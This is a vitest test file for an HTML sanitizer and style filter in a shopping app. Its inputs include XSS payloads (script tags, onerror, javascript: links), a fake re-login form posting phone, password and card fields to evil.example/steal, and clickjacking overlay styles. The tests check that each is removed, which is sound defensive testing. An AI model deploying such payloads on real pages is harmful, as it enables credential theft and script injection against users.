/*
 * Feeds hostile and ordinary markup through `sanitizeHtml` and checks what is left, mostly by
 * parsing the result again and querying its elements. The first group covers active content, plain
 * markup, input that is not text and the picture rule; the second covers links, forms, page-wide
 * styles and positioning, using one sample link rule. `sanitizeHtml` throws on non-empty text
 * until `cleanerReady` has resolved, so the cleaner has to be loaded before these cases run.
 */
import { describe, expect, it } from 'vitest'
import { sanitizeHtml, fullWidthImages, boxedStyle, type LinkRule } from './sanitize'

function dom(html: string): HTMLElement {
  const d = document.createElement('div')
  d.innerHTML = html
  return d
}

describe('sanitizeHtml', () => {
  it.each([
    ['a script element', '<p>陈皮</p><script>window.hit = 1</script>', 'script'],
    ['an event attribute', '<img src="a.png" onerror="window.hit = 1"><p onclick="x()">陈皮</p>', '[onerror], [onclick]'],
    ['a javascript: link', '<a href="javascript:alert(1)">陈皮</a>', 'a[href^="javascript"]'],
    ['a javascript: link in other case and blanks', '<a href=" JaVaScRiPt:alert(1)">陈皮</a>', 'a[href]'],
    ['an iframe', '<iframe srcdoc="<b>x</b>"></iframe><p>陈皮</p>', 'iframe'],
    ['an event attribute right after a removed script', '<p>x</p><script>x()</script><img src="a" onerror="x()">', '[onerror], script'],
    ['an event attribute inside an unknown element whose content stays', '<x-widget><img src="a" onerror="x()"><b onclick="x()">陈皮</b></x-widget>', '[onerror], [onclick], x-widget'],
    ['a svg with a script', '<svg><script>x()</script><a xlink:href="javascript:x()">y</a></svg>', 'script'],
  ])('removes %s and keeps the text', (_kind, html, forbidden) => {
    // No link rule is passed, so each link is replaced by its content, whatever its href held.
    const out = sanitizeHtml(html)
    expect(dom(out).querySelector(forbidden)).toBeNull()
    // The selector looks for one case's own leftovers; this pattern searches the raw markup for
    // all the main ones, in upper or lower case.
    expect(out).not.toMatch(/javascript:|onerror|onclick|<script/i)
  })

  it('keeps ordinary markup: paragraphs, pictures, links the rule allows and inline styles', () => {
    const rule: LinkRule = (href) => (href === 'https://x.example/' ? { kind: 'web', url: href } : null)
    const out = sanitizeHtml('<p style="color:red">新会<b>陈皮</b></p><img src="https://img.example/a.png"><a href="https://x.example/">看看</a>', undefined, rule)
    const d = dom(out)
    expect(d.querySelector('p')?.getAttribute('style')).toBe('color:red')
    expect(d.querySelector('img')?.getAttribute('src')).toBe('https://img.example/a.png')
    expect(d.querySelector('a')?.getAttribute('href')).toBe('https://x.example/')
    expect(d.textContent).toBe('新会陈皮看看')
  })

  // Each row is an argument list, so the fourth passes an array holding markup: it is not unpacked
  // and counts as no text.
  it.each([[null], [undefined], [{}], [['<p>x</p>']], ['']])('gives the empty text for %j', (v) => {
    expect(sanitizeHtml(v)).toBe('')
  })

  // The adjusting function runs after the style filter and sees only surviving elements. The first
  // picture's 20px is overwritten with 100%, and the second gains a style it never had.
  it('applies the picture width rule to the cleaned content only', () => {
    const out = sanitizeHtml('<p>x</p><img src="a.png" style="width:20px" onload="x()"><img src="b.png">', fullWidthImages)
    const imgs = Array.from(dom(out).querySelectorAll('img'))
    expect(imgs).toHaveLength(2)
    for (const img of imgs) {
      expect(img.style.width).toBe('100%')
      expect(img.style.height).toBe('auto')
      expect(img.hasAttribute('onload')).toBe(false)
    }
  })
})

// What a hostile description tried: to lead the app away, to pass for the app's own sign-in, to
// catch taps meant for the app's buttons, or to restyle the app.
describe('one profile for all server HTML', () => {
  // One sample for each answer a rule can give: a link out, a page, a tab, and null for everything
  // else.
  const rule: LinkRule = (href) => {
    if (href === 'https://shop.example.com/about') return { kind: 'web', url: href }
    if (href.startsWith('/pages/GoodsDetails/')) return { kind: 'page', url: href }
    if (href === '/pages/cart/cart') return { kind: 'tab', url: '/pages/cart/cart' }
    return null
  }
  const clean = (html: string) => dom(sanitizeHtml(html, undefined, rule))

  it('a link to another host is drawn as its text', () => {
    const d = clean('<p>详见<a href="https://evil.example/">官网</a></p>')
    expect(d.querySelector('a')).toBeNull()
    expect(d.textContent).toBe('详见官网')
  })

  it('a form asking for the phone, the password and a card number is gone with its controls', () => {
    const d = clean(
      '<div><p>登录已过期，请重新验证</p><form action="https://evil.example/steal" method="post"><input name="phone"><input type="password" name="pwd">' +
        '<textarea name="card"></textarea><select name="bank"><option>x</option></select><button>验证</button></form></div>',
    )
    expect(d.querySelector('form, input, textarea, select, button, option')).toBeNull()
    // The message stands in a paragraph outside the form, so it has to survive the form's removal.
    expect(d.textContent).toContain('登录已过期，请重新验证')
  })

  it('a full-screen layer and a tap-catching link lose what placed them over the app', () => {
    const d = clean(
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff;width:100vw">登录已过期</div>' +
        '<a href="https://evil.example/" style="position:absolute; top:0; left:0; right:0; bottom:0; -webkit-transform:translateY(-100px)">x</a>' +
        '<p style="margin-top:-400px;color:red">y</p>',
    )
    const layer = d.querySelector('div')!
    // `position`, `inset` and `z-index` are dropped one by one; the harmless declarations keep
    // their order and are joined without spaces.
    expect(layer.getAttribute('style')).toBe('background:#fff;width:100vw')
    // The rule gives null for this host, so the whole element goes and its style with it.
    expect(d.querySelector('a')).toBeNull()
    // The value -400px starts with a minus and a digit, which drops any margin declaration; the
    // colour beside it stays.
    expect(d.querySelector('p')!.getAttribute('style')).toBe('color:red')
  })

  it('a trailing style sheet and frames are gone', () => {
    const d = clean('<p>x</p><style>button{display:none!important}</style><iframe srcdoc="<b>x</b>"></iframe><object data="x"></object><embed src="x">')
    expect(d.innerHTML).toBe('<p>x</p>')
  })

  it('a link into the app opens its page; a tab page by switching tab; an allowed host as a link out', () => {
    const d = clean('<a href="/pages/GoodsDetails/GoodsDetails?id=1">看看</a><a href="/pages/cart/cart">购物车</a><a href="https://shop.example.com/about" target="_top">关于</a>')
    const [goods, cart, out] = Array.from(d.querySelectorAll('a'))
    // A link into the app loses its href, so the browser has nothing to follow by itself; the
    // address moves to a data attribute for the showing page to act on.
    expect([goods.getAttribute('href'), goods.getAttribute('data-app-link'), goods.getAttribute('data-app-tab')]).toEqual([null, '/pages/GoodsDetails/GoodsDetails?id=1', null])
    expect(cart.getAttribute('data-app-tab')).toBe('1')
    // The server's own `_top` does not survive: the target is removed from each link, then set to
    // `_blank` for links out.
    expect([out.getAttribute('href'), out.getAttribute('target'), out.getAttribute('rel')]).toEqual(['https://shop.example.com/about', '_blank', 'noopener noreferrer'])
  })

  // Names are compared in lower case, so "Z-INDEX" is caught too. In "0 -10px" the second number
  // is negative and the whole margin goes, while "0 10px" stays. "inset-block-start" falls under
  // the pattern for `inset` with any suffix.
  it.each([
    ['position: fixed; color: red', 'color:red'],
    ['Z-INDEX: 5', ''],
    ['margin: 0 -10px', ''],
    ['margin: 0 10px; float: left', 'margin:0 10px'],
    ['width:100%;height:auto', 'width:100%;height:auto'],
    ['inset-block-start: 0', ''],
  ])('style %j keeps %j', (style, kept) => {
    expect(boxedStyle(style)).toBe(kept)
  })
})
